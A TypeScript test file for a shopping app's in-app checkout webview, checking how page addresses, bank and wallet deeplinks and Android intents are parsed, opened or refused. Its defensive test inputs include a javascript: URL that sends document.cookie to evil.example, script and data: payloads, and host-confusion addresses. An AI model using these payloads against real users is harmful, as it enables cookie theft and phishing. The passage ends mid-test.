import fc from 'fast-check';
import { BankData } from '../../model/sortSearchModel';
import { captureLog, loggedLine } from '../../platform/log';
import { parseWebAddress } from '../../addresses/web_address';
import {
  checkoutValues,
  recordingLauncher,
  recordingPage,
  type RecordingLauncher,
  type RecordingPage,
} from '../../../jest/rule_doubles';
import type { RouteOpener } from '../web_policy';
import {
  checkoutHandOuts,
  checkoutQuery,
  inappLoadError,
  inappLoadStart,
  type CheckoutHandOuts,
  type InappValues,
} from './webview_inapp_rules';

// What the rules act through, recorded in one list in the order it happened.
interface Checkout {
  events: string[];
  lines: string[];
  page: RecordingPage;
  launcher: RecordingLauncher;
  routes: RouteOpener;
  values: InappValues;
  /**
   * Made once per harness and passed to both rules. A second harness would start with an empty
   * record, so the tests for "once" keep to one.
   */
  handOuts: CheckoutHandOuts;
  /** Removes the route pushed last, as the user leaving it does. */
  leaveRoute(): void;
  /** With `held`: the oldest waiting launcher call answers (true, false, or fails). */
  answer(answer: boolean | Error): Promise<void>;
  /** The page is closed by the user (the back key). */
  closeByUser(): void;
}

/**
 * With no options the page is shown, the launcher opens whatever it is given, and the bank table
 * is BANK_ROWS.
 */
interface Options {
  shown?: boolean;
  /** The launcher fails (rejects) for addresses that contain this text. */
  failFor?: string;
  /** The launcher answers that no app takes addresses that contain this text. */
  noAppFor?: string;
  /**
   * Null means no bank table at all. Leaving the option out gives BANK_ROWS instead, since a
   * destructuring default replaces undefined but not null.
   */
  rows?: BankData[] | null;
  /** The launcher answers only when the test says so. */
  held?: boolean;
}

/**
 * Replaced before each test and stopped after it, so a harness has to be built inside a test,
 * where the capture of that test already exists.
 */
let captured: ReturnType<typeof captureLog>;
beforeEach(() => {
  captured = captureLog();
});
afterEach(() => captured.stop());

/**
 * The order of the rows matters, since the first match wins and two names begin alike. The row
 * with a null name checks that matching passes over it, and the row with a null store page that a
 * match may still open nothing.
 */
const BANK_ROWS = [
  new BankData('krungsri-kma', '', 'https://store.example/details?id=com.krungsri.kma'),
  new BankData(null, '', 'https://store.example/details?id=nothing'),
  new BankData('scbeasy', '', 'https://store.example/details?id=com.scb.phone'),
  new BankData('scbeasy-business', '', 'https://store.example/details?id=com.scb.business'),
  new BankData('maxmeapp', '', null),
];

function checkout(options: Options = {}): Checkout {
  const { shown = true, failFor, noAppFor, rows = BANK_ROWS, held = false } = options;
  const events: string[] = [];
  const completions: (() => void)[] = [];
  const page = recordingPage({ events, shown });
  const launcher = recordingLauncher({
    events,
    held,
    fails: (url) => failFor !== undefined && url.includes(failFor),
    takes: (url) => noAppFor === undefined || !url.includes(noAppFor),
  });
  return {
    events,
    lines: captured.lines,
    page,
    launcher,
    routes: {
      pushNamed: (name) => {
        events.push('push ' + name);
        return new Promise((resolve) => completions.push(() => resolve(undefined)));
      },
      replaceAll: (name) => events.push('replace all ' + name),
    },
    values: checkoutValues(rows),
    handOuts: checkoutHandOuts(),
    leaveRoute: () => completions.pop()?.(),
    answer: launcher.answer,
    closeByUser: page.closeByUser,
  };
}

// The built-in settings' values, with the bank table above.
const VALUES = checkoutValues(BANK_ROWS);

/**
 * Runs the rule to its end with the harness as its surroundings. Pass other values to change a
 * single setting; the built-in ones apply otherwise.
 */
async function loadStart(text: string, harness: Checkout, values: InappValues = VALUES) {
  await inappLoadStart(text, { ...harness, values });
  // The completion of a pushed route is followed by a step of its own.
  await Promise.resolve();
}

describe('checkout load start: query reading', () => {
  test.each<[string, [string, string][]]>([
    ['https://shop.example/pay', []],
    ['https://shop.example/pay?', []],
    ['https://shop.example/pay?orderCode=A1', [['orderCode', 'A1']]],
    // Only the first "?" starts the query; a "#" and what follows belong to it.
    ['https://s.example/?a=1?b=2#frag', [['a', '1?b=2#frag']]],
    ['https://s.example/#top?a=1', [['a', '1']]],
    [
      'https://s.example/?a=x+y&b+c=%2B',
      [
        ['a', 'x y'],
        ['b c', '%2B'],
      ],
    ],
    [
      'https://s.example/?flag&a=1',
      [
        ['flag', ''],
        ['a', '1'],
      ],
    ],
    ['https://s.example/?=skipped&&a=', [['a', '']]],
    ['https://s.example/?a=1&a=2', [['a', '2']]],
    ['https://s.example/?a=b=c', [['a', 'b=c']]],
  ])('%s', (text, pairs) => {
    // Spreading the map gives its pairs in insertion order, so this checks order as well as
    // content. A repeated name leaves one pair with the last value: a=1&a=2 gives only a with 2.
    expect([...checkoutQuery(text)]).toEqual(pairs);
  });

  test('refuses text outside ASCII', () => {
    expect(() => checkoutQuery('https://s.example/สินค้า?a=1')).toThrow(RangeError);
  });
});

describe('checkout load start on the in-app page', () => {
  test.each<[string, string, string[], string[]]>([
    [
      'another app: handed out, then the page closes',
      'scbeasy://payments/confirm?id=9',
      ['default scbeasy://payments/confirm?id=9', 'close'],
      [],
    ],
    [
      'an Android intent: its app, then the page closes',
      'intent://scan/#Intent;scheme=zxing;end',
      ['default zxing://scan/', 'close'],
      [],
    ],
    [
      'a content provider: handed to no app, the page stays',
      'content://sms/inbox',
      [],
      ['checkout load start : handed to no app, content:'],
    ],
    [
      'a security key, in capitals: handed to no app, the page stays',
      'FIDO:/2a0b7c',
      [],
      ['checkout load start : handed to no app, fido:'],
    ],
    ['a shop page', 'https://shop.example/cart', [], ['ddddddd : shop.example']],
    [
      'a bank web page: opened outside, back to the first page',
      'https://directbanking.bank.example/pay?ref=1',
      ['outside https://directbanking.bank.example/pay?ref=1', 'first page'],
      ['ddddddd : directbanking.bank.example'],
    ],
    [
      'a host that is part of a bank entry',
      'https://bank.example/login',
      ['outside https://bank.example/login', 'first page'],
      ['ddddddd : bank.example'],
    ],
    [
      'a host that merely contains a bank entry',
      'https://evil-directbanking.bank.example/',
      [],
      ['ddddddd : evil-directbanking.bank.example'],
    ],
    ['an address without a host is no bank page', 'file:///sdcard/pay.html', [], ['ddddddd : ']],
    [
      'K PLUS over http: "http://" dropped, the marker replaced',
      'http://kbank.kplus/abc',
      ['default kbank.kplus:/abc', 'first page'],
      ['ddddddd : kbank.kplus', 'urllink : http://kbank.kplus/abc', 'linkdeep : kbank.kplus:/abc'],
    ],
    [
      'K PLUS over https keeps its scheme',
      'https://kbank.kplus/abc',
      ['default https://kbank.kplus:/abc', 'first page'],
      [
        'ddddddd : kbank.kplus',
        'urllink : https://kbank.kplus/abc',
        'linkdeep : https://kbank.kplus:/abc',
      ],
    ],
    [
      'the wallet: its deeplink percent-decoded',
      'https://pay.ascendmoney.example/go?x=1&deeplink=scbeasy%3A%2F%2Fpay%3Fid%3D7+8',
      ['default scbeasy://pay?id=7 8', 'first page'],
      [
        'ddddddd : pay.ascendmoney.example',
        'urllink : https://pay.ascendmoney.example/go?x=1&deeplink=scbeasy%3A%2F%2Fpay%3Fid%3D7+8',
        'linkdeep : scbeasy://pay?id=7 8',
      ],
    ],
    [
      'the wallet without a query opens nothing',
      'https://ascendmoney.example/home',
      [],
      ['ddddddd : ascendmoney.example', 'urllink : https://ascendmoney.example/home'],
    ],
    [
      'the wallet without "deeplink" opens nothing',
      'https://ascendmoney.example/home?x=1',
      [],
      [
        'ddddddd : ascendmoney.example',
        'urllink : https://ascendmoney.example/home?x=1',
        'no deeplink in : https://ascendmoney.example',
      ],
    ],
    [
      'the wallet with a malformed escape ends the rule there',
      'https://ascendmoney.example/?deeplink=%E0%A4%A&r=successpayment',
      [],
      [
        'ddddddd : ascendmoney.example',
        'urllink : https://ascendmoney.example/?deeplink=%E0%A4%A&r=successpayment',
        'checkout load start ended : URIError at https://ascendmoney.example',
      ],
    ],
    [
      'a payment result opens the order tracking route',
      'https://shop.example/checkout/successpayment?orderCode=A1',
      ['push /ordertracking/A1'],
      ['ddddddd : shop.example'],
    ],
    [
      'a payment result without an order code',
      'https://shop.example/successthaiqrview?ref=9',
      ['push /ordertracking/null'],
      ['ddddddd : shop.example'],
    ],
    [
      'the later order code wins, a "#" stays in it',
      'https://shop.example/successpayment?orderCode=A1&orderCode=B2#done',
      ['push /ordertracking/B2#done'],
      ['ddddddd : shop.example'],
    ],
    [
      'a payment status without a query replaces the stack',
      'https://shop.example/paymentstatus',
      ['replace all /'],
      ['ddddddd : shop.example'],
    ],
    [
      'a query that gives no pair is no query',
      'https://shop.example/paymentstatus?=1&',
      ['replace all /'],
      ['ddddddd : shop.example'],
    ],
    [
      'a payment result outside ASCII ends the rule there',
      'https://shop.example/successpayment?orderCode=ก1',
      [],
      ['ddddddd : shop.example', 'checkout load start ended : RangeError at https://shop.example'],
    ],
    [
      'K PLUS and a payment result: both checks run, in order',
      'https://kbank.kplus/successpayment?orderCode=A1',
      [
        'default https://kbank.kplus:/successpayment?orderCode=A1',
        'first page',
        'push /ordertracking/A1',
      ],
      [
        'ddddddd : kbank.kplus',
        'urllink : https://kbank.kplus/successpayment?orderCode=A1',
        'linkdeep : https://kbank.kplus:/successpayment?orderCode=A1',
      ],
    ],
    [
      'a bank page and the wallet: the wallet still opens, then the page is gone',
      'https://link-uat.bankapp.example/ascendmoney?deeplink=tmn%3A%2F%2Fpay',
      [
        'outside https://link-uat.bankapp.example/ascendmoney?deeplink=tmn%3A%2F%2Fpay',
        'first page',
        'default tmn://pay',
      ],
      [
        'ddddddd : link-uat.bankapp.example',
        'urllink : https://link-uat.bankapp.example/ascendmoney?deeplink=tmn%3A%2F%2Fpay',
        'linkdeep : tmn://pay',
      ],
    ],
    [
      'K PLUS and the wallet: K PLUS first, then the wallet with the page gone',
      'https://kbank.kplus/ascendmoney?deeplink=tmn%3A%2F%2Fpay',
      [
        'default https://kbank.kplus:/ascendmoney?deeplink=tmn%3A%2F%2Fpay',
        'first page',
        'default tmn://pay',
      ],
      [
        'ddddddd : kbank.kplus',
        'urllink : https://kbank.kplus/ascendmoney?deeplink=tmn%3A%2F%2Fpay',
        'linkdeep : https://kbank.kplus:/ascendmoney?deeplink=tmn%3A%2F%2Fpay',
        'urllink : https://kbank.kplus/ascendmoney?deeplink=tmn%3A%2F%2Fpay',
        'linkdeep : tmn://pay',
      ],
    ],
  ])('%s: %s', async (_case, text, events, lines) => {
    const harness = checkout();
    await loadStart(text, harness);
    expect(harness.events).toEqual(events);
    expect(harness.lines).toEqual(lines);
  });

  test('returns to the first page when the order tracking route is left', async () => {
    const harness = checkout();
    // The rule finishes while the route is still open; were it to wait for the route, this await
    // would never end, because leaveRoute comes after it.
    await loadStart('https://shop.example/successpayment?orderCode=A1', harness);
    expect(harness.events).toEqual(['push /ordertracking/A1']);

    harness.leaveRoute();
    await Promise.resolve();
    await Promise.resolve();

    expect(harness.events).toEqual(['push /ordertracking/A1', 'first page']);
  });

  test.each<[string, string, string[]]>([
    ['another app', 'scbeasy://pay', ['default scbeasy://pay']],
    ['a bank page', 'https://bank.example/x', ['outside https://bank.example/x']],
    ['K PLUS', 'https://kbank.kplus/x', ['default https://kbank.kplus:/x']],
    [
      'the payment result',
      'https://s.example/successpayment?orderCode=A1',
      ['push /ordertracking/A1'],
    ],
    ['the payment status', 'https://s.example/paymentstatus', ['replace all /']],
  ])('%s on a page already gone: what needs no page still runs', async (_case, text, events) => {
    // The page counts as gone from the start, so neither "close" nor "first page" may appear, not
    // even after the order tracking route is left. For the cases that push no route, leaveRoute
    // has no effect.
    const harness = checkout({ shown: false });
    await loadStart(text, harness);
    harness.leaveRoute();
    await Promise.resolve();
    await Promise.resolve();
    expect(harness.events).toEqual(events);
  });

  test('a launcher failure opens the store page and ends the rule, the page left open', async () => {
    // The failing text is the scheme, which the store address does not contain, so only the first
    // launch fails. The store page comes from the first row whose name contains the scheme: the
    // third one, ahead of the longer name after it.
    const harness = checkout({ failFor: 'scbeasy' });
    await loadStart('scbeasy://pay', harness);
    expect(harness.events).toEqual([
      'default scbeasy://pay',
      'default https://store.example/details?id=com.scb.phone',
    ]);
    // The failure's message quotes the whole address; the line gives its scheme and host.
    expect(harness.lines).toEqual(['checkout load start ended : Error at scbeasy://pay']);
  });

  test('a launcher failure in one check keeps the later checks from running', async () => {
    // The address satisfies two checks, and the first one's launch fails. No route push may
    // follow, in contrast to an address that names no app, after which the later checks go on. No
    // row of the table matches this scheme, so no store page opens either.
    const harness = checkout({ failFor: 'kbank' });
    await loadStart('https://kbank.kplus/successpayment?orderCode=A1', harness);
    expect(harness.events).toEqual(['default https://kbank.kplus:/successpayment?orderCode=A1']);
    expect(harness.lines.at(-1)).toBe('checkout load start ended : Error at https://kbank.kplus');
  });

  // The wallet's address comes from the page: only another app's or a web page leaves the app.
  test.each<[string, string, string[]]>([
    ['another app', 'tmn://pay?x=1', ['default tmn://pay?x=1', 'first page']],
    [
      'a web page',
      'https://wallet.example/pay',
      ['default https://wallet.example/pay', 'first page'],
    ],
    [
      'a web page over http',
      'HTTP://wallet.example/',
      ['default HTTP://wallet.example/', 'first page'],
    ],
    ['the phone’s files', 'file:///data/data/com.pellixerp.shop/shared_prefs/a.xml', []],
    ['a content provider', 'content://sms/inbox', []],
    ['a script', 'javascript:fetch("//evil.example/?"+document.cookie)', []],
    ['a script behind spaces and a tab', ' \tjava\tscript:alert(1)', []],
    ['data', 'data:text/html,<script>alert(1)</script>', []],
    ['a browser page', 'chrome://settings', []],
    ['about:', 'about:blank', []],
    [
      'an Android intent, as its app',
      'intent://pay#Intent;scheme=tmn;package=th.co.wallet;end',
      ['default tmn://pay', 'first page'],
    ],
    ['the app’s own links', 'ternova://webviewpage?linkweb=https://evil.example/', []],
  ])('the wallet’s deeplink to %s', async (_case, target, events) => {
    const harness = checkout();
    // Encoding the target keeps its own "?", "&" and "#" from being read as parts of the outer
    // address. Without it a target with a second parameter would be cut at the "&".
    const text = `https://pay.ascendmoney.example/go?deeplink=${encodeURIComponent(target)}`;
    await loadStart(text, harness);
    expect(harness.events).toEqual(events);
    // The expected lines come from the case itself: a target that leads to no event must also log
    // the scheme it was dropped for, and one that was opened must not. The target goes through
    // loggedLine because some cases hold characters such as a tab.
    const { scheme } = parseWebAddress(target);
    expect(harness.lines).toEqual([
      'ddddddd : pay.ascendmoney.example',
      'urllink : ' + text,
      'linkdeep : ' + loggedLine(target),
      ...(events.length === 0 ? [`linkdeep dropped, scheme : ${scheme}`] : []),
    ]);
  });

  test.each<[string, string, string[]]>([
    [
      'an Android intent naming a script',
      'intent:alert(1)#Intent;scheme=javascript;end',
      [
        'checkout load start : intent target passed over, javascript:',
        'checkout load start : intent address refused, nothing to open',
      ],
    ],
    [
      'an Android intent naming a content provider and an app',
      'intent://sms/inbox#Intent;scheme=Content;package=com.scb.phone;end',
      [
        'checkout load start : intent target passed over, content://sms',
        'checkout load start : intent address refused, nothing to open',
      ],
    ],
    ['a security key', 'fido:/2a0b7c', ['checkout load start : handed to no app, fido:']],
  ])('the wallet’s deeplink to %s: nothing handed out', async (_case, target, lines) => {
    const harness = checkout();
    await loadStart(
      `https://pay.ascendmoney.example/go?deeplink=${encodeURIComponent(target)}`,
      harness,
    );
    expect(harness.events).toEqual([]);
    expect(harness.lines.slice(-lines.length)).toEqual(lines);
  });

  const NO_APP = 'checkout load start : no app for an address without a scheme';

  // An address without a scheme is not a launcher failure: the rule logs it, leaves the page shown
  // and goes on. The last case shows this, as the deeplink /pay opens nothing and yet the payment
  // result in the same address still pushes order tracking.
  test.each<[string, string, InappValues, string[], string[]]>([
    ['the empty address', '', VALUES, [], [NO_APP]],
    ['a relative address', '/cart?orderCode=A1', VALUES, [], [NO_APP]],
    ['a host without a scheme', 'shop.example/pay', VALUES, [], [NO_APP]],
    [
      'K PLUS under an empty settings scheme',
      'http://kbank.kplus/abc',
      { ...VALUES, schemeKbank: '' },
      [],
      ['ddddddd : kbank.kplus', 'urllink : http://kbank.kplus/abc', 'linkdeep : /abc', NO_APP],
    ],
    [
      'the wallet with an empty deeplink',
      'https://ascendmoney.example/go?deeplink=',
      VALUES,
      [],
      [
        'ddddddd : ascendmoney.example',
        'urllink : https://ascendmoney.example/go?deeplink=',
        'linkdeep : ',
        NO_APP,
      ],
    ],
    [
      'the wallet with a deeplink without a scheme, then a payment result',
      'https://ascendmoney.example/successpayment?deeplink=%2Fpay&orderCode=A1',
      VALUES,
      ['push /ordertracking/A1'],
      [
        'ddddddd : ascendmoney.example',
        'urllink : https://ascendmoney.example/successpayment?deeplink=%2Fpay&orderCode=A1',
        'linkdeep : /pay',
        NO_APP,
      ],
    ],
  ])(
    '%s names no app: logged, the page left as it is',
    async (_case, text, values, events, lines) => {
      const harness = checkout();
      await loadStart(text, harness, values);
      expect(harness.events).toEqual(events);
      expect(harness.lines).toEqual(lines);
    },
  );

  test.each([
    ['kplus:$&', 'kplus:$&/abc'],
    ['kplus:$$', 'kplus:$$/abc'],
    ["kplus:$'", "kplus:$'/abc"],
    ['kplus:$`', 'kplus:$`/abc'],
  ])('the K PLUS scheme %j goes in as plain text', async (schemeKbank, opened) => {
    const harness = checkout();
    await loadStart('http://kbank.kplus/abc', harness, { ...VALUES, schemeKbank });
    expect(harness.events).toEqual([`default ${opened}`, 'first page']);
  });

  // The host is compared without user name and port and in lower case, while the address handed to
  // the launcher stays exactly as it came in, capitals included.
  test.each<[string, string, string[]]>([
    // A browser ends the authority at the backslash: the page is at evil.example.
    ['https://evil.example\\@directbanking.bank.example/login', 'evil.example', []],
    ['https://directbanking.bank.example%2f@evil.example/', 'evil.example', []],
    [
      'https://user@DirectBanking.Bank.Example:443/pay',
      'directbanking.bank.example',
      ['outside https://user@DirectBanking.Bank.Example:443/pay', 'first page'],
    ],
  ])('the bank page check reads %s at the host a browser loads', async (text, host, events) => {
    const harness = checkout();
    await loadStart(text, harness);
    expect(harness.lines).toEqual(['ddddddd : ' + host]);
    expect(harness.events).toEqual(events);
  });

  // Each text contains the empty text, so a plain containment check would treat all addresses as
  // the wallet's and read the deeplink here. The absence of an "urllink" line shows that the
  // wallet check was not entered.
  test('an empty wallet marker matches no address', async () => {
    const harness = checkout();
    await loadStart('https://shop.example/?deeplink=x', harness, {
      ...VALUES,
      containTruewalletBank: '',
    });
    expect(harness.events).toEqual([]);
    expect(harness.lines).toEqual(['ddddddd : shop.example']);
  });

  // The setting may hold values of any type. The first three entries must neither throw nor match,
  // and the last must still be reached: it contains the address's host, which is enough for a
  // match.
  test('bank entries that are no texts are passed over', async () => {
    const harness = checkout();
    await loadStart('https://bank.example/x', harness, {
      ...VALUES,
      bankHosts: [null, 12n, { host: 'bank.example' }, 'pay.bank.example'],
    });
    expect(harness.events).toEqual(['outside https://bank.example/x', 'first page']);
  });
});

describe('checkout load error on the in-app page', () => {
  function failedLoad(
    url: string | undefined,
    { shown = true, failFor, rows = BANK_ROWS }: Options & { rows?: BankData[] | null } = {},
  ) {
    const harness = checkout({ shown, failFor });
    inappLoadError(
      { url, code: -10, description: 'net::ERR_UNKNOWN_URL_SCHEME' },
      {
        page: harness.page,
        launcher: harness.launcher,
        raiseErrorFlag: () => harness.events.push('error flag'),
        values: { bankRows: rows },
        handOuts: harness.handOuts,
      },
    );
    return harness;
  }

  // A missing and an empty address both log null, while an address that merely lacks a scheme logs
  // nothing after the colon. That empty scheme must not be looked up, because it is part of each
  // row's name and would match the first row.
  test.each<[string, string | undefined, string[], string]>([
    [
      'a bank app: the picture, and the first matching row opened',
      'scbeasy://payments/confirm',
      ['error flag', 'default https://store.example/details?id=com.scb.phone'],
      'code11 -10 url.scheme : scbeasy',
    ],
    [
      'a scheme that is part of a row',
      'krungsri://pay',
      ['error flag', 'default https://store.example/details?id=com.krungsri.kma'],
      'code11 -10 url.scheme : krungsri',
    ],
    [
      'a row without a store page opens nothing',
      'maxmeapp://pay',
      ['error flag'],
      'code11 -10 url.scheme : maxmeapp',
    ],
    ['a web page', 'https://shop.example/cart', ['error flag'], 'code11 -10 url.scheme : https'],
    ['no address', undefined, ['error flag'], 'code11 -10 url.scheme : null'],
    ['an empty address', '', ['error flag'], 'code11 -10 url.scheme : null'],
    ['an address without a scheme', '/cart', ['error flag'], 'code11 -10 url.scheme : '],
  ])('%s: %s', (_case, url, events, line) => {
    const harness = failedLoad(url);
    expect(harness.events).toEqual(events);
    expect(harness.lines).toEqual([line]);
  });

  test.each(['', '/details?id=com.scb.phone'])(
    'a store page %j names no app: the picture only, and a line',
    (storePage) => {
      const harness = failedLoad('scbeasy://pay', {
        rows: [new BankData('scbeasy', '', storePage)],
      });
      expect(harness.events).toEqual(['error flag']);
      expect(harness.lines).toEqual([
        'code11 -10 url.scheme : scbeasy',
        'checkout load error : no app for an address without a scheme',
      ]);
    },
  );

  // The line is written before the rule asks whether the page is shown; the flag and the store
  // page come after that question.
  test('on a page already gone it only logs', () => {
    const harness = failedLoad('scbeasy://payments/confirm', { shown: false });
    expect(harness.events).toEqual([]);
    expect(harness.lines).toEqual(['code11 -10 url.scheme : scbeasy']);
  });

  test('without a bank table it raises the flag and opens nothing', () => {
    const harness = failedLoad('scbeasy://payments/confirm', { rows: null });
    expect(harness.events).toEqual(['error flag']);
  });

  test('a launcher failure leaves a line, the picture shown', async () => {
    const harness = failedLoad('scbeasy://pay', { failFor: 'com.scb' });
    // The load-error rule returns before its launcher call settles, so the failure line is not
    // there yet. setImmediate runs after the pending promise callbacks, by which time the line has
    // been written.
    await new Promise((resolve) => setImmediate(resolve));
    expect(harness.events).toEqual([
      'error flag',
      'default https://store.example/details?id=com.scb.phone',
    ]);
    expect(harness.lines.at(-1)).toBe('checkout load error ended : Error at https://store.example');
  });
});

describe('checkout: the store page answers a failed hand-out', () => {
  const BANK_APP = 'scbeasy://payments/confirm?id=9';
  const STORE = 'default https://store.example/details?id=com.scb.phone';
  // Works on the harness it is given, so that a load error meets the hand-out record left by a
  // load start on the same page.
  const failedLoad = (harness: Checkout, url = BANK_APP) =>
    inappLoadError(
      { url, code: -10, description: 'net::ERR_UNKNOWN_URL_SCHEME' },
      { ...harness, raiseErrorFlag: () => harness.events.push('error flag') },
    );
  // Returns the running rule without awaiting it, which lets a test place events between the
  // launch and its answer.
  const starting = (harness: Checkout, text = BANK_APP) =>
    inappLoadStart(text, { ...harness, values: VALUES });

  type Answer = 'an app opens' | 'no app' | 'the launcher fails';
  type Road = 'error before the answer' | 'error after the answer' | 'no error (iOS)' | 'closed';
  const answers: [Answer, boolean | Error][] = [
    ['an app opens', true],
    ['no app', false],
    ['the launcher fails', new Error('SecurityException')],
  ];
  const roads: Road[] = ['error before the answer', 'error after the answer', 'no error (iOS)'];
  // Crosses the three answers with the four roads, giving twelve cases. Each case carries both the
  // name of its answer and the value that the held launcher gives back.
  const cases = answers.flatMap(([name, answer]) =>
    [...roads, 'closed' as const].map((road) => [name, road, answer] as const),
  );

  test.each(cases)('%s, %s', async (name, road, answer) => {
    const harness = checkout({ held: true });
    // Not awaited: the launcher call must already be waiting when the next steps run. The expected
    // lists put it ahead of the error flag and the user's close, so the rule has to reach the
    // launcher before it first yields.
    const rule = starting(harness);
    if (road === 'error before the answer') failedLoad(harness);
    if (road === 'closed') harness.closeByUser();
    // Only one answer is given. A store page opened afterwards makes a held launcher call of its
    // own that stays unanswered, so the rule must be able to finish without waiting for it.
    await harness.answer(answer);
    if (road === 'error after the answer') failedLoad(harness);
    await rule;

    // The expected list is built in the order things happen. For "no app" with the error first,
    // that is the launch, the error flag, the store page, then the close. The error alone opens no
    // store page while the launch is unanswered.
    const handedOut = ['default ' + BANK_APP];
    if (road === 'closed') handedOut.push('closed by the user');
    if (road === 'error before the answer') handedOut.push('error flag');
    const failed = name !== 'an app opens';
    // The store page exactly when no app took the address, the page shown or not.
    if (failed) handedOut.push(STORE);
    // The page closes after any answer, unless the launcher failed; a closed page stays closed.
    if (name !== 'the launcher fails' && road !== 'closed') handedOut.push('close');
    // An error after the answer finds the page still shown only when the launcher failed.
    if (road === 'error after the answer' && name === 'the launcher fails') {
      // Only the flag is expected. The store page was already opened when the launch failed, and
      // the later error for the same address must not open it again.
      handedOut.push('error flag');
    }
    expect(harness.events).toEqual(handedOut);
  });

  test("a bank app's failed load that was never handed out still opens its store page once", async () => {
    // Android reports the load start of a load that asked no decision after its error, or never.
    const harness = checkout({ noAppFor: 'scbeasy' });
    // The first error opens the store page because nothing was handed out. The second raises only
    // the flag, and the hand-out that then finds no app adds no store page, although the page
    // still closes.
    failedLoad(harness);
    failedLoad(harness);
    await starting(harness);
    expect(harness.events).toEqual([
      'error flag',
      STORE,
      'error flag',
      'default ' + BANK_APP,
      'close',
    ]);
  });

  test('two hand-outs of one bank that no app takes open its store page once', async () => {
    const harness = checkout({ noAppFor: 'scbeasy' });
    await starting(harness);
    // The page is already closed by now, so the second address is still handed out but brings no
    // second close. Its path differs from the first, which shows that the store page is counted
    // per bank and not per address.
    await starting(harness, 'scbeasy://other');
    expect(harness.events).toEqual([
      'default ' + BANK_APP,
      STORE,
      'close',
      'default scbeasy://other',
    ]);
  });

  test('an address of no bank in the table: no store page', async () => {
    const harness = checkout({ noAppFor: 'line' });
    // No row's name contains this scheme, so the lookup finds nothing. The page closes all the
    // same, and the logged address stops at the host.
    await starting(harness, 'line://ti/p/@shop');
    expect(harness.events).toEqual(['default line://ti/p/@shop', 'close']);
    expect(harness.lines).toEqual(['checkout load start : no app for line://ti']);
  });
});

describe('checkout: Android intent addresses', () => {
  const INTENT = 'intent://pay?ref=SO1#Intent;scheme=scbeasy;package=com.scb.phone;';
  test.each<[string, string, Options, string[], string[]]>([
    ['its app opens', INTENT + 'end', {}, ['default scbeasy://pay?ref=SO1', 'close'], []],
    [
      'no app: the web fallback',
      INTENT + 'S.browser_fallback_url=https%3A%2F%2Fbank.example%2Fpay%3Fref%3DSO1;end',
      { noAppFor: 'scbeasy' },
      ['default scbeasy://pay?ref=SO1', 'default https://bank.example/pay?ref=SO1', 'close'],
      ['checkout load start : no app for scbeasy://pay'],
    ],
    [
      "no app and no fallback: the package's store page, not the bank table's",
      INTENT + 'end',
      { noAppFor: 'scbeasy' },
      [
        'default scbeasy://pay?ref=SO1',
        'default https://play.google.com/store/apps/details?id=com.scb.phone',
        'close',
      ],
      ['checkout load start : no app for scbeasy://pay'],
    ],
    [
      'a malformed intent: nothing handed out, the page stays',
      'intent://pay?ref=SO1#Intent;scheme=scbeasy;package=com.scb.phone',
      {},
      [],
      ['checkout load start : intent address refused, no end'],
    ],
    [
      'a broken escape in an extra: its app',
      INTENT + 'S.note=10%;end',
      {},
      ['default scbeasy://pay?ref=SO1', 'close'],
      [],
    ],
    [
      'a selector naming another app: the intent before it',
      INTENT + 'SEL;scheme=evil;package=com.evil.app;end',
      { noAppFor: 'scbeasy' },
      [
        'default scbeasy://pay?ref=SO1',
        'default https://play.google.com/store/apps/details?id=com.scb.phone',
        'close',
      ],
      ['checkout load start : no app for scbeasy://pay'],
    ],
    [
      'a script target: its fallback still opens',
      'intent:alert(1)#Intent;scheme=javascript;package=com.scb.phone;S.browser_fallback_url=https%3A%2F%2Fbank.example%2Fpay;end',
      {},
      ['default https://bank.example/pay', 'close'],
      ['checkout load start : intent target passed over, javascript:'],
    ],
    [
      'a content target without fallback: no store page, the page stays',
      'intent://sms/inbox#Intent;scheme=content;package=com.scb.phone;end',
      {},
      [],
      [
        'checkout load start : intent target passed over, content://sms',
        'checkout load start : intent address refused, nothing to open',
      ],
    ],
    [
      'a script target: nothing handed out',
      'intent:alert(1)#Intent;scheme=javascript;end',
      {},
      [],
      [
        'checkout load start : intent target passed over, javascript:',
        'checkout load start : intent address refused, nothing to open',
      ],
    ],
  ])('%s', async (_case, text, options, events, lines) => {
    const harness = checkout(options);
    await inappLoadStart(text, { ...harness, values: VALUES });
    expect(harness.events).toEqual(events);
    expect(harness.lines).toEqual(lines);
  });

  test.each(['content://sms/inbox', 'fido:/2a0b7c', 'intent://sms#Intent;scheme=content;end'])(
    'no store page of the table for %s, at its load start or its load error',
    async (text) => {
      const rows = [new BankData('content fido intent', '', 'https://store.example/x')];
      const harness = checkout({ rows });
      await inappLoadStart(text, harness);
      inappLoadError(
        { url: text, code: -10 },
        { ...harness, raiseErrorFlag: () => harness.events.push('error flag') },
      );
      await Promise.resolve();
      expect(harness.events).toEqual(['error flag']);
    },
  );

  test('its load error shows the picture and opens no store page of the table', async () => {
    const rows = [new BankData('intent', '', 'https://store.example/intent')];
    const harness = checkout({ noAppFor: 'scbeasy', rows });
    const rule = inappLoadStart(INTENT + 'end', harness);
    inappLoadError(
      { url: INTENT + 'end', code: -10 },
      { ...harness, raiseErrorFlag: () => harness.events.push('error flag') },
    );
    await rule;
    expect(harness.events).not.toContain('default https://store.example/intent');
    expect(harness.events).toContain('error flag');
  });
});

describe('the checkout load start and load error take any address', () => {
  // Purely random text would seldom contain the markers the rules look for. Joining a scheme,
  // random text, a marker and more random text steers many runs into the bank, wallet and payment
  // branches, malformed escapes and non-ASCII text among them.
  const marked = fc
    .tuple(
      fc.constantFrom('', 'https://', 'http://', 'intent://', 'scbeasy://', 'file://', 'about:'),
      fc.string({ unit: 'binary' }),
      fc.constantFrom(
        '',
        'kbank.kplus',
        'ascendmoney',
        'successpayment',
        'paymentstatus',
        'bank.example',
        '?deeplink=%',
        '?deeplink=%E0%A4%A8',
        '?orderCode=',
        '?&=&',
      ),
      fc.string({ unit: 'binary' }),
    )
    .map((parts) => parts.join(''));
  const address = fc.oneof(fc.string({ unit: 'binary' }), fc.webUrl(), marked);

  test('the load start never throws out of itself', async () => {
    await fc.assert(
      fc.asyncProperty(address, fc.boolean(), fc.boolean(), async (text, shown, fails) => {
        // Half of the drawn flags turn on a launcher that fails for all addresses, so rejected
        // launches are covered along with odd text. The rule has to resolve even then.
        const harness = checkout({ shown, failFor: fails ? '' : undefined });
        await expect(inappLoadStart(text, { ...harness, values: VALUES })).resolves.toBeUndefined();
      }),
      { numRuns: 1000 },
    );
  });

  test('the load error never throws out of itself', async () => {
    await fc.assert(
      fc.asyncProperty(address, fc.boolean(), fc.boolean(), async (text, shown, fails) => {
        const harness = failedLoadFor(text, shown, fails);
